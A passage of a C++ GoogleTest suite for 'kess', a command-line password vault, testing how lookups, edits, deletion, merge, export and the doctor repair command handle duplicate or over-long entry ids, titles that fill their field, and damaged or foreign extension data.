  // bytes would find.
  slots.erase(slots.begin(), slots.begin() + 2);
  // The twins are gone by now, so index 1 is the entry with the 36-byte id. What stays is the full
  // id and the plain entry.
  slots.erase(slots.begin() + 1);
  write_file(vault(), codec::encode_file(codec::derive_key(kPassword, salt),
                                         salt, codec::make_payload(slots)));
  Outcome alone = kess({"ls", vault(), "--json"});
  ASSERT_EQ(alone.exit_code, 0) << alone.err;
  EXPECT_EQ(ids_listed(alone.out), (std::vector<std::string>{full, ids[4]}));
  EXPECT_EQ(Json::parse(alone.out)[0]["tags"], Json::array({"full"}));
}

// Records that no change by id can safely reach: two pairs of records that
// share an id (in the second pair the live one comes first, so an id
// finds it in place of the trashed one), and areas that kess cannot
// rewrite to mark an entry as in the trash: damaged, of a newer layout,
// another program's.
constexpr char kTwinId[] = "7777aaaa-0000-4000-8000-000000000007";
constexpr char kBinnedId[] = "5555cccc-0000-4000-8000-000000000005";

// The places matter to the code below and to the tests: slots 0 and 1 are the first pair, 2 and 3
// the second with the trashed one last, 4 to 6 hold the damaged, the newer and the foreign area,
// and 7 is an ordinary entry.
std::vector<kess_entry> unreachable_slots() {
  std::vector<kess_entry> slots = {
      make_entry(kTwinId, "first", "u1", ""),
      make_entry(kTwinId, "second", "u2", ""),
      make_entry(kBinnedId, "kept twin", "u3", ""),
      make_entry(kBinnedId, "binned twin", "u4", ""),
      make_entry("dddd0000-0000-4000-8000-00000000000d", "damaged", "", ""),
      make_entry("eeee0000-0000-4000-8000-00000000000e", "newer", "", ""),
      make_entry("0f0f0000-0000-4000-8000-00000000000f", "foreign", "", ""),
      make_entry("1111bbbb-0000-4000-8000-000000000001", "plain", "", "")};
  snprintf(slots[0].password, sizeof slots[0].password, "p1");
  snprintf(slots[1].password, sizeof slots[1].password, "p2");
  kess_cli::RichBox binned = kess_cli::new_rich();
  binned->trashed = 1700000000;
  kess_cli::encode_area(*binned, slots[3].extension_b, KESS_EXTENSION_B_SIZE);
  // Both areas get a proper beginning, the four magic bytes and then layout number 1, so that kess
  // takes them for its own. Each is then spoiled in one way of its own, and the second one's
  // layout number is overwritten for that.
  for (kess_entry* entry : {&slots[4], &slots[5]}) {
    memcpy(entry->extension_b, kess_cli::kRichMagic, 4);
    entry->extension_b[4] = 1;
  }
  slots[4].extension_b[9] = 0x7f;  // a length far beyond the area
  slots[5].extension_b[4] = 2;     // a layout this kess does not know
  for (size_t i = 0; i < KESS_EXTENSION_B_SIZE; ++i) {
    // The bytes run 1, 8, 15, 22 and so on, wrapping at 256, so that i = 37 gives 4. What counts
    // is that the first four are not kess's magic and that the area is not all zero, since it
    // would otherwise not pass for another program's.
    slots[6].extension_b[i] = static_cast<uint8_t>(i * 7 + 1);
  }
  return slots;
}

// Builds a whole vault file in memory for kPassword. Tests write it and also keep the bytes, to
// compare them with the file after a command that must not change it.
std::vector<uint8_t> file_of(const std::vector<kess_entry>& slots) {
  codec::Salt salt{};
  salt.fill(7);
  return codec::encode_file(codec::derive_key(kPassword, salt), salt,
                            codec::make_payload(slots));
}

// The commands that find one entry reach the slot named, or refuse as
// before, where ids do not name one slot each (one id twice, an id that
// fills its field beside or without the entry its first 36 bytes name) and
// where a title fills its field: the basic records cut both.
TEST_F(KessRichTest, LookupsReachTheirSlotWhenIdsDoNotNameOneSlot) {
  const std::string twin = "7777aaaa-0000-4000-8000-000000000007";
  const std::string prefix(36, 'f');
  const std::string full(37, 'f');
  const std::string plain = "1111bbbb-0000-4000-8000-000000000001";
  // As long as the whole title field, so an entry with this title has no room left for a
  // terminator.
  const std::string long_title(KESS_TITLE_SIZE, 'L');
  auto marked = [](kess_entry& entry, int64_t trashed, bool with_totp) {
    kess_cli::RichBox rich = kess_cli::new_rich();
    rich->trashed = trashed;
    if (with_totp) {
      rich->totp = kess_cli::parse_totp(
          "otpauth://totp/x?secret=GEZDGNBVGY3TQOJQGEZDGNBVGY3TQOJQ"
          "&period=86400");
    }
    kess_cli::encode_area(*rich, entry.extension_b, KESS_EXTENSION_B_SIZE);
  };
  // Takes the entry by value and returns the changed copy, so it can wrap make_entry inside a list
  // of slots.
  auto full_id = [](kess_entry entry) {
    memset(entry.id, 'f', sizeof entry.id);  // 37 bytes, no NUL
    return entry;
  };
  std::vector<kess_entry> twins = {make_entry(twin, "first twin", "u1", ""),
                                   make_entry(twin, "second twin", "u2", ""),
                                   full_id(make_entry("", "full id", "u3", "")),
                                   make_entry(prefix, "prefix id", "u4", ""),
                                   make_entry(plain, "plain", "u5", "")};
  marked(twins[1], 1700000000, false);
  marked(twins[2], 0, true);
  std::vector<kess_entry> alone = {full_id(make_entry("", "full id", "u3", "")),
                                   make_entry(plain, "plain", "u5", "")};
  // The entry is alone and also in the trash. Lookups by the start of its id must therefore find
  // it with --trash, and say where it is without it.
  marked(alone[0], 1700000000, false);
  std::vector<kess_entry> titled = {make_entry(plain, "plain", "u5", ""),
                                    make_entry(twin, "", "u6", "")};
  memset(titled[1].title, 'L', sizeof titled[1].title);  // no NUL

  // A period of a day keeps the code still while the test runs.
  const std::string code = kess_cli::totp_code(
      kess_cli::parse_totp("otpauth://totp/x?secret="
                           "GEZDGNBVGY3TQOJQGEZDGNBVGY3TQOJQ&period=86400"),
      kess_current_timestamp());

  using Check = std::function<void(const std::vector<kess_entry>&)>;
  // Returns the check to run later. The inner lambda copies the slot number and the name, because
  // the arguments of this call are gone by the time the check is used.
  auto username_at = [](size_t slot, std::string username) -> Check {
    return [=](const std::vector<kess_entry>& left) {
      ASSERT_GT(left.size(), slot);
      EXPECT_EQ(std::string(left[slot].username), username);
    };
  };
  auto titles_left = [](std::vector<std::string> titles) -> Check {
    return [=](const std::vector<kess_entry>& left) {
      std::vector<std::string> seen;
      for (const kess_entry& entry : left) {
        // The length is bounded by hand, since a title that fills its field has no terminator for
        // a string constructor to find.
        seen.emplace_back(entry.title, strnlen(entry.title, 64));
      }
      EXPECT_EQ(seen, titles);
    };
  };
  struct Case {
    const std::vector<kess_entry>* slots;
    std::vector<std::string> args;
    int exit_code;
    std::string said;  // in the output (exit 0) or the error
    Check check = {};  // on the vault file after a change
  };
  // Among the twins, "ffff" begins two live ids and is ambiguous, so it exits with 11 and lists
  // both. The shared id finds the first twin, and with --trash the second. Purging the full id
  // moves the last record into the gap, which is why "plain" stands before "prefix id" afterwards.
  const Case cases[] = {
      {&twins, {"show", vault(), "full id", "--field", "username"}, 0, "u3"},
      {&twins, {"show", vault(), full, "--field", "username"}, 0, "u3"},
      {&twins, {"show", vault(), prefix, "--field", "username"}, 0, "u4"},
      {&twins, {"show", vault(), twin, "--field", "username"}, 0, "u1"},
      {&twins,
       {"show", vault(), twin, "--trash", "--field", "username"},
       0,
       "u2"},
      {&twins, {"show", vault(), "second twin"}, 2, "is in the trash"},
      {&twins, {"show", vault(), full + "x"}, 2, "no entry has"},
      {&twins, {"show", vault(), "ffff"}, 11, full + "  full id"},
      {&twins, {"totp", vault(), "full id"}, 0, code},
      {&twins, {"totp", vault(), "prefix id"}, 2, "prefix id"},
      {&twins,
       {"edit", vault(), "full id", "--username", "X"},
       0,
       "",
       [&](const std::vector<kess_entry>& left) {
         // Both neighbours are checked, the one that was named and the one whose id is the same in
         // its first 36 bytes, since an update that cut the id would land on the other.
         username_at(2, "X")(left);
         username_at(3, "u4")(left);
       }},
      {&twins,
       {"edit", vault(), prefix, "--username", "X"},
       0,
       "",
       [&](const std::vector<kess_entry>& left) {
         username_at(2, "u3")(left);
         username_at(3, "X")(left);
       }},
      {&twins, {"edit", vault(), "first twin", "--username", "X"}, 5, "twin"},
      {&twins,
       {"rm", vault(), "full id", "--purge", "--yes"},
       0,
       "",
       titles_left({"first twin", "second twin", "plain", "prefix id"})},
      {&twins,
       {"rm", vault(), prefix, "--yes"},
       0,
       "",
       [](const std::vector<kess_entry>& left) {
         // The count stays at five because the entry is only marked, and the mark must be on slot
         // 3 and not on the full id in slot 2.
         ASSERT_EQ(left.size(), 5u);
         EXPECT_FALSE(kess_cli::in_trash(left[2]));
         EXPECT_TRUE(kess_cli::in_trash(left[3]));
       }},
      {&twins, {"restore", vault(), "second twin"}, 5, "kess doctor"},
      {&alone,
       {"show", vault(), "ffff", "--trash", "--field", "username"},
       0,
       "u3"},
      {&alone, {"show", vault(), "ffff"}, 2, "is in the trash"},
      {&alone,
       {"restore", vault(), "full id"},
       0,
       "",
       [](const std::vector<kess_entry>& left) {
         ASSERT_EQ(left.size(), 2u);
         EXPECT_FALSE(kess_cli::in_trash(left[0]));
       }},
      {&alone,
       {"rm", vault(), full, "--trash", "--purge", "--yes"},
       0,
       "",
       titles_left({"plain"})},
      {&titled, {"show", vault(), long_title, "--field", "username"}, 0, "u6"},
      {&titled,
       {"show", vault(), long_title.substr(1), "--field", "username"},
       2,
       "no entry has"},
      {&titled,
       {"edit", vault(), long_title, "--username", "X"},
       0,
       "",
       username_at(1, "X")},
  };
  for (const Case& c : cases) {
    // The label names the command and its target, with the vault path left out and the target cut
    // to 40 characters because of the long title. It relies on every case having at least three
    // arguments.
    std::string line = c.args[0] + " " + c.args[2].substr(0, 40);
    for (size_t i = 3; i < c.args.size(); ++i) {
      line += " " + c.args[i];
    }
    SCOPED_TRACE(line);
    const std::vector<uint8_t> file = file_of(*c.slots);
    // The file is written anew for every case, so the cases do not depend on each other or on
    // their order.
    write_file(vault(), file);
    Outcome run = kess(c.args);
    ASSERT_EQ(run.exit_code, c.exit_code) << run.err;
    if (c.exit_code == 0) {
      // An empty text means that the output is not compared. The cases that change the file use
      // this and look at the records instead.
      if (!c.said.empty()) {
        EXPECT_EQ(run.out, c.said + "\n");
      }
    } else {
      EXPECT_NE(run.err.find(c.said), std::string::npos) << run.err;
      EXPECT_TRUE(read_file(vault()) == file) << "the vault file changed";
    }
    // A case without a check holds an empty std::function, which is false here, and calling it
    // would throw.
    if (c.check) {
      c.check(records());
    }
  }
}

// add and edit --title refuse a title that a live entry holds, and only
// then, where ids do not name one slot each: a live record that shares its
// id with an earlier one, and an id that fills its field, with or without
// the entry its first 36 bytes name, hold their titles as any other.
TEST_F(KessRichTest, TakenTitlesAreFoundWhenIdsDoNotNameOneSlot) {
  const std::string twin = "7777aaaa-0000-4000-8000-000000000007";
  const std::string prefix(36, 'f');
  // Marks a copy as trashed. Only live entries hold a title, so whatever passes through here gives
  // its title free.
  auto trashed = [](kess_entry entry) {
    kess_cli::RichBox rich = kess_cli::new_rich();
    rich->trashed = 1700000000;
    kess_cli::encode_area(*rich, entry.extension_b, KESS_EXTENSION_B_SIZE);
    return entry;
  };
  auto full_id = [](kess_entry entry) {
    memset(entry.id, 'f', sizeof entry.id);  // 37 bytes, no NUL
    return entry;
  };
  // The second twin is live behind a trashed first one.
  const std::vector<kess_entry> twins = {
      trashed(make_entry(twin, "first twin", "u1", "")),
      make_entry(twin, "second twin", "u2", ""),
      full_id(make_entry("", "full id", "u3", "")),
      make_entry(prefix, "prefix id", "u4", "")};
  const std::vector<kess_entry> alone = {
      full_id(make_entry("", "full id", "u3", "")),
      make_entry("1111bbbb-0000-4000-8000-000000000001", "plain", "u5", "")};
  struct Case {
    const std::vector<kess_entry>* slots;
    std::vector<std::string> args;
    int exit_code;
    std::string holder;  // the entry the refusal names
  };
  // Adding "first twin" succeeds because its holder is in the trash, while "second twin" is taken
  // although an earlier slot has the same id. An entry may also be given the title that it already
  // has: the last case must not count the entry as its own rival.
  const Case cases[] = {
      {&twins,
       {"add", vault(), "--title", "second twin"},
       5,
       "7777aaaa (second twin)"},
      {&twins, {"add", vault(), "--title", "first twin"}, 0, ""},
      {&twins, {"add", vault(), "--title", "full id"}, 5, "ffffffff (full id)"},
      {&twins,
       {"add", vault(), "--title", "prefix id"},
       5,
       "ffffffff (prefix id)"},
      {&twins,
       {"edit", vault(), "prefix id", "--title", "full id"},
       5,
       "ffffffff (full id)"},
      {&twins,
       {"edit", vault(), "full id", "--title", "prefix id"},
       5,
       "ffffffff (prefix id)"},
      {&alone, {"add", vault(), "--title", "full id"}, 5, "ffffffff (full id)"},
      {&alone,
       {"edit", vault(), "plain", "--title", "full id"},
       5,
       "ffffffff (full id)"},
      {&alone, {"edit", vault(), "full id", "--title", "full id"}, 0, ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.args[0] + " " + c.args[2] + " " + c.args.back());
    const std::vector<uint8_t> file = file_of(*c.slots);
    write_file(vault(), file);
    std::vector<std::string> args = c.args;
    // Lets kess make a password, so that add needs no descriptor for one. The edits in the table
    // take no such option.
    if (args[0] == "add") {
      args.push_back("--generate");
    }
    Outcome run = kess(args);
    ASSERT_EQ(run.exit_code, c.exit_code) << run.err;
    if (c.exit_code != 0) {
      // Both long ids are cut to "ffffffff" in the message, so it is the title in brackets that
      // shows which of the two slots was found to hold the name.
      EXPECT_NE(run.err.find("by entry " + c.holder + ";"), std::string::npos)
          << run.err;
      EXPECT_TRUE(read_file(vault()) == file) << "the vault file changed";
    } else {
      // The comparison adds one for an add and nothing for an edit.
      EXPECT_EQ(records().size(), c.slots->size() + (args[0] == "add"));
    }
  }
}

// merge with a base reads each vault's ids once and compares one id at a
// time; where ids do not name one slot each in the vault or in OTHER (an
// id twice, an id that fills its field, beside or without the entry its
// first 36 bytes name) it still merges each slot as itself, or refuses an
// id twice by the file's name and leaves the vault as it was.
TEST_F(KessRichTest, MergeWithABaseWhereIdsDoNotNameOneSlot) {
  const std::string a = "1111bbbb-0000-4000-8000-000000000001";
  const std::string b = "2222bbbb-0000-4000-8000-000000000002";
  const std::string twin = "7777aaaa-0000-4000-8000-000000000007";
  const std::string prefix(36, 'f');
  auto full_id = [](kess_entry entry) {
    memset(entry.id, 'f', sizeof entry.id);  // 37 bytes, no NUL
    return entry;
  };
  // The lambda runs at once, so the entry can be const though it is changed after make_entry. The
  // later time and the other username make it a change that OTHER made since the base.
  const kess_entry changed_b = [&] {
    kess_entry entry = make_entry(b, "b", "changed there", "");
    entry.modified += 100;
    return entry;
  }();
  const std::vector<kess_entry> base = {make_entry(a, "a", "ua", ""),
                                        make_entry(b, "b", "ub", "")};
  std::vector<kess_entry> with_prefix = base;
  with_prefix.push_back(make_entry(prefix, "prefix id", "u4", ""));
  const std::vector<kess_entry> other_full = {
      base[0], changed_b, full_id(make_entry("", "full id", "u3", ""))};
  const std::vector<kess_entry> other_twins = {
      base[0], make_entry(twin, "first twin", "u1", ""),
      make_entry(twin, "second twin", "u2", "")};
  struct Case {
    const char* what;
    const std::vector<kess_entry>* vault;
    const std::vector<kess_entry>* other;
    int exit_code;
    std::vector<std::string> titles;  // of the merged vault, in order
  };
  // The vault that equals the base has no changes of its own, so OTHER's new username for b and
  // its new entry come over. In the second case the vault has also added the 36-byte id, and the
  // two must stay two entries with the full id last.
  const Case cases[] = {
      {"a full id in OTHER", &base, &other_full, 0, {"a", "b", "full id"}},
      {"a full id in OTHER, its prefix in the vault",
       &with_prefix,
       &other_full,
       0,
       {"a", "b", "prefix id", "full id"}},
      {"an id twice in OTHER", &base, &other_twins, 5, {}},
      {"an id twice in the vault", &other_twins, &base, 5, {}},
  };
  const std::string other = dir_.file("other.kess");
  const std::string base_file = dir_.file("base.kess");
  write_file(base_file, file_of(base));
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    const std::vector<uint8_t> file = file_of(*c.vault);
    write_file(vault(), file);
    write_file(other, file_of(*c.other));
    Outcome merged = kess({"merge", vault(), other, "--base", base_file});
    ASSERT_EQ(merged.exit_code, c.exit_code) << merged.err;
    if (c.exit_code != 0) {
      // The message must name the file that holds the id twice. When the vault of the case is the
      // base list the duplicate is in OTHER, and otherwise it is in the vault. The lists are told
      // apart by address.
      EXPECT_NE(merged.err.find(c.vault == &base ? other : vault()),
                std::string::npos)
          << merged.err;
      EXPECT_TRUE(read_file(vault()) == file) << "the vault file changed";
      continue;
    }
    std::vector<kess_entry> left = records();
    std::vector<std::string> titles;
    for (const kess_entry& entry : left) {
      titles.emplace_back(entry.title);
    }
    EXPECT_EQ(titles, c.titles);
    ASSERT_EQ(left.size(), c.titles.size());
    // b keeps its second place and takes the username that only OTHER changed.
    EXPECT_STREQ(left[1].username, "changed there");
    // The length is given because this id has no terminator. Without it the string would read on
    // into the field that follows.
    EXPECT_EQ(std::string(left.back().id, sizeof left.back().id),
              std::string(37, 'f'));
    EXPECT_STREQ(left.back().username, "u3");
  }
}

// Every change that would land on another record than the one named, or
// purge an entry that was only to go to the trash, is refused and leaves
// the file as it was, with a message that says why and what to do.
TEST_F(KessRichTest, ChangesThatCannotReachTheirRecordAreRefused) {
  const std::vector<uint8_t> file = file_of(unreachable_slots());
  // A refusal must quote both titles that share the id and give the command that parts them, with
  // the path of this vault in it.
  const std::vector<std::string> twins = {"\"first\"", "\"second\"",
                                          "kess doctor " + vault()};
  const std::vector<std::string> binned = {"\"kept twin\"", "\"binned twin\"",
                                           "kess doctor " + vault()};
  struct Case {
    std::vector<std::string> args;
    int exit_code;
    std::vector<std::string> said;
  };
  // Exit code 5 stands for an id that two records share, 15 for an area that cannot be rewritten.
  // Both titles of a pair must be refused, the first too, though a change by id would reach it.
  // Emptying the trash is among them because the binned twin's id finds the live one first.
  const Case cases[] = {
      {{"edit", vault(), "second", "--username", "X"}, 5, twins},
      {{"edit", vault(), "first", "--tag", "t"}, 5, twins},
      {{"edit", vault(), kTwinId, "--notes", "n"}, 5, twins},
      {{"rm", vault(), "second", "--yes"}, 5, twins},
      {{"rm", vault(), "second", "--purge", "--yes"}, 5, twins},
      {{"rm", vault(), "kept twin", "--yes"}, 5, binned},
      {{"restore", vault(), "binned twin"}, 5, binned},
      {{"rm", vault(), "binned twin", "--trash", "--purge", "--yes"},
       5,
       binned},
      {{"trash", vault(), "--empty", "--yes"}, 5, binned},
      {{"passwd", vault(), "--new-password-fd", "3"}, 5, twins},
      {{"rm", vault(), "damaged", "--yes"}, 15, {"claims", "rm --purge"}},
      {{"rm", vault(), "newer", "--yes"}, 15, {"version 2", "rm --purge"}},
      {{"rm", vault(), "foreign", "--yes"},
       15,
       {"another program", "rm --purge"}},
      {{"edit", vault(), "newer", "--tag", "t"}, 15, {"version 2"}},
  };
  for (const Case& c : cases) {
    std::string line = c.args[0];
    for (size_t i = 2; i < c.args.size(); ++i) {
      line += " " + c.args[i];
    }
    SCOPED_TRACE(line);
    write_file(vault(), file);
    // Every case gets the text on descriptor 3, but only passwd is told to read it.
    Outcome refused =
        kess(c.args, "", {{3, "fjord quartz ember lantern 42\n"}});
    EXPECT_EQ(refused.exit_code, c.exit_code) << refused.err;
    for (const std::string& text : c.said) {
      EXPECT_NE(refused.err.find(text), std::string::npos)
          << "no " << text << " in: " << refused.err;
    }
    EXPECT_TRUE(read_file(vault()) == file) << "the vault file changed";
  }

  // Purging, when asked for, takes exactly the entry named.
  for (const char* title : {"damaged", "newer", "foreign"}) {
    SCOPED_TRACE(title);
    write_file(vault(), file);
    Outcome purged = kess({"rm", vault(), title, "--purge", "--yes"});
    ASSERT_EQ(purged.exit_code, 0) << purged.err;
    std::vector<kess_entry> left = records();
    ASSERT_EQ(left.size(), 7u);
    for (const kess_entry& entry : left) {
      EXPECT_STRNE(entry.title, title);
    }
  }
}

// check and export read every record too, and see each slot with its own
// fields where ids do not name one slot each: a shared id, and an id that
// fills its field beside one that is its first 36 bytes.
TEST_F(KessRichTest, CheckAndExportSeeEachSlotWhenIdsDoNotNameOneSlot) {
  const std::string twin = "7777aaaa-0000-4000-8000-000000000007";
  const std::string prefix(36, 'f');
  const std::string strong = "Vq8#rTz!mW2@kLp9$Xs4";
  std::vector<kess_entry> slots = {
      make_entry(twin, "first twin"), make_entry(twin, "second twin"),
      make_entry(prefix, "full id"), make_entry(prefix, "prefix id")};
  memset(slots[2].id, 'f', sizeof slots[2].id);  // 37 bytes, no NUL
  // Slots 0 and 2 have the same password and the others one each. All are built on one long mixed
  // text, so that none counts as weak and the reuse is all that these checks look for.
  const std::string passwords[] = {strong + "a", strong + "b", strong + "a",
                                   strong + "d"};
  for (size_t i = 0; i < slots.size(); ++i) {
    fill_field(slots[i].password, passwords[i]);
    slots[i].modified = kess_current_timestamp();
  }
  kess_cli::RichBox trashed = kess_cli::new_rich();
  trashed->trashed = 1700000000;
  kess_cli::encode_area(*trashed, slots[3].extension_b, KESS_EXTENSION_B_SIZE);
  write_file(vault(), file_of(slots));
  const std::string full(37, 'f');

  // The first twin and the full id share a password; the prefix id's is
  // its own but in the trash.
  Outcome checked = kess({"check", vault(), "--json"});
  // Exit code 16 tells a script that the check ran and found something, here the shared password.
  ASSERT_EQ(checked.exit_code, 16) << checked.err;
  Json found = Json::parse(checked.out);
  // Three live entries were checked and the trashed one was only counted.
  EXPECT_EQ(found["checked"], 3);
  EXPECT_EQ(found["in_trash"], 1);
  EXPECT_EQ(found["weak"], Json::array());
  // The result is a list of groups, here one group with two entries. The full id must appear with
  // all its 37 characters; cut to 36 it would name the other slot.
  EXPECT_EQ(found["reused"],
            Json::parse(R"([[{"id":")" + twin + R"(","title":"first twin"},)" +
                        R"({"id":")" + full + R"(","title":"full id"}]])"));
  std::vector<std::string> text = lines_of(kess({"check", vault()}).out);
  ASSERT_GE(text.size(), 2u);
  EXPECT_EQ(text[1], "  " + twin + "  first twin, " + full + "  full id");

  Outcome json = kess({"export", vault(), dir_.file("out.json"), "--json"});
  ASSERT_EQ(json.exit_code, 0) << json.err;
  Json exported = Json::parse(read_text(dir_.file("out.json")));
  // Unlike the check, the export takes the trash along: all four records are written, in slot
  // order, and the trashed one carries its time.
  ASSERT_EQ(exported.size(), slots.size());
  for (size_t i = 0; i < slots.size(); ++i) {
    EXPECT_EQ(exported[i]["title"], slots[i].title);
    EXPECT_EQ(exported[i]["password"], passwords[i]);
  }
  EXPECT_TRUE(exported[3].contains("trashed_unix"));
  EXPECT_FALSE(exported[1].contains("trashed_unix"));

  ASSERT_EQ(kess({"export", vault(), dir_.file("out.csv")}).exit_code, 0);
  std::vector<std::string> rows = lines_of(read_text(dir_.file("out.csv")));
  ASSERT_EQ(rows.size(), slots.size() + 1);
  for (size_t i = 0; i < slots.size(); ++i) {
    // Each row has five quoted cells: title, username, password, URL and notes. The lines end in a
    // carriage return and a newline, and lines_of leaves the carriage return in place.
    EXPECT_EQ(rows[i + 1], "\"" + std::string(slots[i].title) + "\",\"\",\"" +
                               passwords[i] + "\",\"\",\"\"\r");
  }
}

// doctor gives every record but the first of an id a fresh id of its own
// and changes nothing else: every other byte and the order stay, and a
// change by the new id lands on that record alone.
TEST_F(KessRichTest, DoctorGivesEachSharedIdRecordItsOwnId) {
  std::vector<kess_entry> slots;
  for (uint32_t i = 0; i < 6; ++i) {
    // The second argument gives each entry a content of its own. The first three share an id, and
    // the last three get theirs just below.
    slots.push_back(random_entry(i < 3 ? kTwinId : "", i + 1));
  }
  fill_field(slots[3].id, std::string(36, 'f'));
  memset(slots[4].id, 'f', sizeof slots[4].id);  // 37 bytes, no NUL
  fill_field(slots[5].id, kBinnedId);
  const char* titles[] = {"one", "two", "three", "prefix", "full", "alone"};
  for (size_t i = 0; i < slots.size(); ++i) {
    fill_field(slots[i].title, titles[i]);
  }
  write_file(vault(), file_of(slots));

  Outcome fixed = kess({"doctor", vault()});
  ASSERT_EQ(fixed.exit_code, 0) << fixed.err;
  std::vector<std::string> said = lines_of(fixed.out);
  ASSERT_EQ(said.size(), 2u) << fixed.out;
  std::vector<kess_entry> after = records();
  ASSERT_EQ(after.size(), slots.size());
  std::set<std::string> ids;
  for (size_t i = 0; i < slots.size(); ++i) {
    SCOPED_TRACE(titles[i]);
    std::string id(after[i].id, strnlen(after[i].id, sizeof after[i].id));
    ids.insert(id);
    // The first record of the shared id keeps it, so only 1 and 2 may change. The prefix and the
    // full id differ in length and are two ids already, so doctor must leave them alone.
    bool renewed = i == 1 || i == 2;
    EXPECT_EQ(memcmp(after[i].id, slots[i].id, sizeof slots[i].id) != 0,
              renewed);
    if (renewed) {
      EXPECT_EQ(id.size(), 36u);
      EXPECT_NE(said[i - 1].find(titles[i]), std::string::npos);
      EXPECT_NE(said[i - 1].find(id), std::string::npos);
    }
    // With the old id put back, the whole struct must be equal byte for byte. This covers every
    // field at once, the ones not named here included.
    memcpy(after[i].id, slots[i].id, sizeof slots[i].id);
    EXPECT_EQ(memcmp(&after[i], &slots[i], sizeof(kess_entry)), 0);
  }
  // A set keeps equal ids once, so six members mean that all six are now different.
  EXPECT_EQ(ids.size(), slots.size());

  std::string two(records()[1].id);
  ASSERT_EQ(kess({"edit", vault(), two, "--title", "two renamed"}).exit_code,
            0);
  std::vector<kess_entry> edited = records();
  EXPECT_STREQ(edited[0].title, "one");
  EXPECT_STREQ(edited[1].title, "two renamed");
  EXPECT_STREQ(edited[2].title, "three");

  // Nothing left to do: nothing saved.
  std::vector<uint8_t> file = read_file(vault());
  Outcome again = kess({"doctor", vault()});
  EXPECT_EQ(again.exit_code, 0) << again.err;
  EXPECT_EQ(again.out, "");
  EXPECT_EQ(read_file(vault()), file);
}

// A listing of many entries with rich data decodes their areas on several
// threads: each entry still gets its own tags and trash mark, in slot
// order.
TEST_F(KessRichTest, BigListingsGiveEachEntryItsOwnRichData) {
  // The expected values follow from k alone: tag "t" by the remainder of three, a tag of its own,
  // and a trash mark for every seventh entry from 0 on, 215 of the 1500.
  constexpr size_t kCount = 1500;
  Vault big = make_vault(kPassword);
  std::vector<std::string> tagged_one;  // live entries tagged "t1"
  std::vector<std::string> live;
  for (size_t k = 0; k < kCount; ++k) {
    kess_entry entry = make_entry(numbered("e", k), "title", "user", "");
    kess_cli::RichBox rich = kess_cli::new_rich();
    rich->tags.emplace_back(numbered("t", k % 3));
    rich->tags.emplace_back(numbered("own", k));
    rich->trashed = k % 7 == 0 ? 1700000000 + static_cast<int64_t>(k) : 0;
    kess_cli::encode_area(*rich, entry.extension_b, KESS_EXTENSION_B_SIZE);
    ASSERT_EQ(kess_vault_add_entry(big.get(), &entry), KESS_OK);
    // The lists are built beside the vault in the same order. Entry 1 is in both, as 1 leaves the
    // remainder 1 when divided by 3. Entry 7 does too, but it is in the trash and so in neither.
    if (k % 7 != 0) {
      live.push_back(numbered("e", k));
      if (k % 3 == 1) {
        tagged_one.push_back(numbered("e", k));
      }
    }
  }
  ASSERT_EQ(kess_vault_save(big.get(), vault().c_str()), KESS_OK);

  Outcome all = kess({"ls", vault(), "--json", "--all"});
  ASSERT_EQ(all.exit_code, 0) << all.err;
  Json rows = Json::parse(all.out);
  ASSERT_EQ(rows.size(), kCount);
  for (size_t k = 0; k < kCount; ++k) {
    // A fatal assertion, so that data handed to the wrong entries gives one failure with its
    // number and not one for each row.
    ASSERT_EQ(rows[k]["tags"],
              Json::array({numbered("t", k % 3), numbered("own", k)}))
        << k;
    ASSERT_EQ(rows[k].contains("trashed"), k % 7 == 0) << k;
  }
  EXPECT_EQ(ids_listed(kess({"ls", vault(), "--json"}).out), live);
  EXPECT_EQ(ids_listed(kess({"ls", vault(), "--tag", "t1", "--json"}).out),
            tagged_one);
  // The tag belongs to the very last entry, which is live, as 1499 leaves the remainder 1 when
  // divided by 7.
  EXPECT_EQ(ids_listed(kess({"search", vault(), "own1499", "--json"}).out),
            std::vector<std::string>{numbered("e", 1499)});
}

// Lookup is among the live entries, or with --trash among the trashed ones
// only: a trashed twin never makes a name ambiguous or answers for a live
// entry. Two entries titled "mail" whose ids share the prefix "aaaa", one
// of them in the trash.
TEST_F(KessRichTest, LookupKeepsTheLiveAndTheTrashedEntriesApart) {
  const std::string live = "aaaa1111-0000-4000-8000-000000000001";
  const std::string trashed = "aaaa2222-0000-4000-8000-000000000002";
  add("mail", "pw");
  // The option is needed because a live entry already has this title.
  add("mail", "pw", {"--allow-duplicate"});
  {
    kess_vault* handle = nullptr;
    ASSERT_EQ(kess_vault_open(kPassword, vault().c_str(), &handle), KESS_OK);
    Vault owned(handle);
    std::vector<kess_entry> added = entries_in(handle);
    for (size_t i = 0; i < added.size(); ++i) {
      // An entry is found by its id, so the old one must be deleted before its copy gets the new
      // id and is added again. Each copy is added at the end: after both rounds the live one is
      // first and the other second, the order that the checks below rely on.
      ASSERT_EQ(kess_vault_delete_entry(handle, added[i].id), KESS_OK);
      const std::string& id = i == 0 ? live : trashed;
      // The field is cleared first because the copy brings 36 characters without a terminator. The
      // 37th byte stays zero and ends the id.
      memset(added[i].id, 0, sizeof added[i].id);
      memcpy(added[i].id, id.data(), id.size());
      ASSERT_EQ(kess_vault_add_entry(handle, &added[i]), KESS_OK);
    }
    ASSERT_EQ(kess_vault_save(handle, vault().c_str()), KESS_OK);
  }
  ASSERT_EQ(kess({"rm", vault(), trashed, "--yes"}).exit_code, 0);

  struct Case {
    std::vector<std::string> given;
    int exit_code;
    std::string found;  // the id shown, or a part of the message
  };
  // A title matches whatever its case, and an id may be cut short as long as one entry fits.
  // "aaaa" begins both ids but is not ambiguous, as only one of them is on the side that is
  // searched. "aaaa2" fits only the trashed one, and the message says so instead of calling it
  // unknown.
  const std::vector<Case> cases = {
      {{"mail"}, 0, live},
      {{"MAIL"}, 0, live},
      {{"aaaa"}, 0, live},
      {{live}, 0, live},
      {{"mail", "--trash"}, 0, trashed},
      {{"Mail", "--trash"}, 0, trashed},
      {{"aaaa", "--trash"}, 0, trashed},
      {{trashed, "--trash"}, 0, trashed},
      {{trashed}, 2, "is in the trash; kess restore brings it back"},
      {{"aaaa2"}, 2, "is in the trash"},
      {{live, "--trash"}, 2, "is not in the trash"},
      {{"nothing"}, 2, "no entry has"},
      {{"nothing", "--trash"}, 2, "no entry has"},
  };
  for (const Case& c : cases) {
    std::vector<std::string> args = {"show", vault()};
    args.insert(args.end(), c.given.begin(), c.given.end());
    args.push_back("--json");
    SCOPED_TRACE(c.given[0] + (c.given.size() > 1 ? " --trash" : ""));
